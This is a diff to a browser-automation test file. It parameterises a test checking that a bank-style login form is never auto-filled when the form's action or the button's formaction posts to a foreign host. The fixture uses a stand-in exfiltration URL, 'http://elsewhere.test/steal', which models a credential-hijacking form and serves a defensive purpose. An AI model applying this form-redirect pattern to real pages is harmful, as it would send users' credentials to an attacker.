@@ -943,10 +943,13 @@ describe('lot page steps on single pages in Chromium', () => {
     ).toEqual({ did: [], user: '', pw: '', search: '', storage: { process_step: 'filtered', lot_data: 'kept' } });
   });
 
-  it('a login form rewritten to post to another site is never filled in', async () => {
+  it.each([
+    ['its form', 'action="http://elsewhere.test/steal"', ''],
+    ['its button', 'action="/login"', 'formaction="http://elsewhere.test/steal"'],
+  ])('a login form whose %s posts to another site is never filled in', async (_n, formAttr, buttonAttr) => {
     const page = await open(
-      '<form action="http://elsewhere.test/steal" method="post"><input id="AuthenticationFG.USER_PRINCIPAL"><input id="AuthenticationFG.ACCESS_CODE">' +
-        `<button type="button" id="VALIDATE_RM_PLUS_CREDENTIALS_CATCHA_DISABLED" ${did('login')}>Login</button></form>`,
+      `<form ${formAttr} method="post"><input id="AuthenticationFG.USER_PRINCIPAL"><input id="AuthenticationFG.ACCESS_CODE">` +
+        `<button type="button" ${buttonAttr} id="VALIDATE_RM_PLUS_CREDENTIALS_CATCHA_DISABLED" ${did('login')}>Login</button></form>`,
       {},
     );
     const origin = new URL(FIXTURE_START).origin;
